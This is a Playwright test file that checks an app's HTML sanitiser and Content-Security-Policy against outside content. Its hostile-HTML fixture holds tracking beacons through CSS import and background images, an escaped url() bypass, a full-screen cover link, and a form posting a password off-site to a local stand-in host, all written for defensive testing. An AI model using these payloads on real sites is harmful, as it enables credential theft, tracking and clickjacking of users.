import { Page } from '@playwright/test';
import { expect, test } from './support/fixtures';
import { API_ORIGIN, API_PORT } from './support/ports';

/**
 * Another site, as the browser sees it: the demo back end under another
 * host name, so that a request which reaches it shows in its log.
 */
const OTHER_SITE = `localhost:${API_PORT}`;

const path = (page: Page) => page.evaluate(() => location.pathname);

async function startApp(page: Page): Promise<void> {
  await page.goto('/');
  await page.waitForFunction(() => !!window.obzSimulator);
  await expect.poll(() => path(page)).toBe('/home-page');
}

const showContent = (page: Page, html: string) => page.evaluate((h) => window.obzSimulator!.showContent(h), html);

/** Outside HTML that, left alone, would hide the app, send beacons, cover the screen and post a password off-site. */
const hostile = (from: string) => `
  <p id="kept" style="color: rgb(192, 57, 43); text-align: center; font-size: 18px">Travaux rue Nationale</p>
  <style>ion-app { display: none !important; }</style>
  <style>@import url("http://${OTHER_SITE}/ext/beacon/import.css?from=${from}");</style>
  <div id="beacon" style="height: 20px; color: rgb(0, 0, 255); background-image: url(http://${OTHER_SITE}/ext/beacon/background.png?from=${from})">a</div>
  <div id="escaped" style="height: 20px; background-image: u\\72l(http://${OTHER_SITE}/ext/beacon/escaped.png?from=${from})">b</div>
  <a id="cover" href="https://other.example/" style="position: fixed; inset: 0; z-index: 100000; background: red">Gagnez !</a>
  <form id="steal" action="http://${OTHER_SITE}/ext/beacon/steal?from=${from}" method="post">
    <input type="password" name="password" value="secret"><button>Valider</button>
  </form>`;

test.describe('outside HTML', () => {
  test('keeps its formatting, and loses what would hide or cover the app, send beacons or post a password', async ({
    page,
    demo,
  }) => {
    await startApp(page);
    const sanitised = await showContent(page, hostile('app'));
    expect(sanitised).not.toMatch(/<style|<form|<input|<button|url\(|fixed/i);

    await expect(page.locator('ion-app')).toBeVisible();
    const content = page.locator('#simulated-content');
    await expect(content.locator('#kept')).toHaveCSS('color', 'rgb(192, 57, 43)');
    await expect(content.locator('#kept')).toHaveCSS('text-align', 'center');
    await expect(content.locator('#kept')).toHaveCSS('font-size', '18px');
    await expect(content.locator('#beacon')).toHaveCSS('color', 'rgb(0, 0, 255)');
    await expect(content.locator('#beacon')).toHaveCSS('background-image', 'none');
    await expect(content.locator('#escaped')).toHaveCSS('background-image', 'none');
    await expect(content.locator('#cover')).toHaveCSS('position', 'static');
    await expect(content.locator('style, form, input, button')).toHaveCount(0);
    await page.waitForTimeout(500);
    await page.screenshot({ path: 'test-results/outside-content-sanitised.png' });
    expect(await demo.log('/ext/beacon/')).toEqual([]);
  });

  test('a tapped link to another site, scheme-relative or with a backslash, opens the in-app browser and the app stays', async ({
    page,
    context,
    demo,
  }) => {
    await startApp(page);
    await showContent(
      page,
      `<p><a id="slashes" href="//${OTHER_SITE}/ext/beacon/slashes">Le site</a></p>` +
        `<p><a id="backslash" href="/\\${OTHER_SITE}/ext/beacon/backslash">Le site</a></p>` +
        '<p><a id="screen" href=" OBZLINK://valmont-weather">La météo</a></p>',
    );

    for (const id of ['slashes', 'backslash']) {
      const opened = context.waitForEvent('request', (request) => request.url().includes(`/ext/beacon/${id}`));
      await page.locator(`#${id}`).click();
      expect((await opened).url()).toBe(`https://${OTHER_SITE}/ext/beacon/${id}`);
      expect(await path(page)).toBe('/home-page');
      await expect(page.locator('#simulated-content')).toBeVisible();
    }
    const events = await page.evaluate(() => window.obzSimulator!.analytics());
    expect(events.filter((e) => e.kind === 'event' && e.name === 'open_webview')).toHaveLength(2);
    // The app's own page never went to the other site.
    expect(await demo.log('/ext/beacon/')).toEqual([]);

    await page.locator('#screen').click();
    await expect.poll(() => path(page)).toMatch(/^\/weather;level=\d+$/);
  });
});

test.describe('security policy of the start pages', () => {
  test('is written into both start pages, and the launch page still leads to the app', async ({ page }) => {
    for (const start of ['/', '/launch.html']) {
      const html = await (await page.request.get(start)).text();
      const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]+)">/.exec(html)?.[1] ?? '';
      expect(policy, start).toMatch(/^default-src 'self'; /);
      // The test build reaches the back end of whichever worker serves it: any port of the loopback address.
      expect(policy, start).toMatch(/connect-src 'self' data: blob: http:\/\/127\.0\.0\.1:\*[ ;]/);
      expect(policy, start).toContain("object-src 'none'");
      expect(policy, start).toContain("form-action 'self'");
      expect(html.indexOf('Content-Security-Policy'), start).toBeLessThan(html.search(/<(?:link|script|style)\b/));
    }
    await page.goto('/launch.html');
    await expect.poll(() => page.evaluate(() => !!window.obzSimulator)).toBe(true);
  });

  test('stops a style sheet import, off-site pictures and an off-site form post even in HTML that skipped the sanitiser', async ({
    page,
    context,
    demo,
    cspViolations,
  }) => {
    // The same HTML on a page without the policy reaches the other site: the requests below are real ones.
    const bare = await context.newPage();
    await bare.goto(`${API_ORIGIN}/__health`);
    await bare.evaluate((html) => document.body.insertAdjacentHTML('beforeend', html), hostile('bare'));
    await expect
      .poll(async () => (await demo.log('from=bare')).map((r) => r.path).sort())
      .toEqual(['/ext/beacon/background.png', '/ext/beacon/escaped.png', '/ext/beacon/import.css']);
    await bare.close();

    await startApp(page);
    await page.evaluate(() => {
      const refused: string[] = [];
      (window as unknown as { refused: string[] }).refused = refused;
      document.addEventListener('securitypolicyviolation', (event) =>
        refused.push(`${event.effectiveDirective} ${event.blockedURI.replace(/\?.*/, '')}`),
      );
    });
    await page.evaluate((html) => {
      document.body.insertAdjacentHTML('beforeend', `<div class="raw">${html}</div>`);
      (document.getElementById('steal') as HTMLFormElement).submit();
    }, hostile('app'));

    const refused = () => page.evaluate(() => (window as unknown as { refused: string[] }).refused.sort());
    await expect
      .poll(refused)
      .toEqual([
        `form-action http://${OTHER_SITE}/ext/beacon/steal`,
        `img-src http://${OTHER_SITE}/ext/beacon/background.png`,
        `img-src http://${OTHER_SITE}/ext/beacon/escaped.png`,
        `style-src-elem http://${OTHER_SITE}/ext/beacon/import.css`,
      ]);
    await page.waitForTimeout(500);
    expect(await demo.log('from=app')).toEqual([]);
    expect(await path(page)).toBe('/home-page');
    // Refused on purpose: the watch of the other tests stays strict.
    expect(cspViolations.length).toBeGreaterThanOrEqual(4);
    cspViolations.length = 0;
  });
});
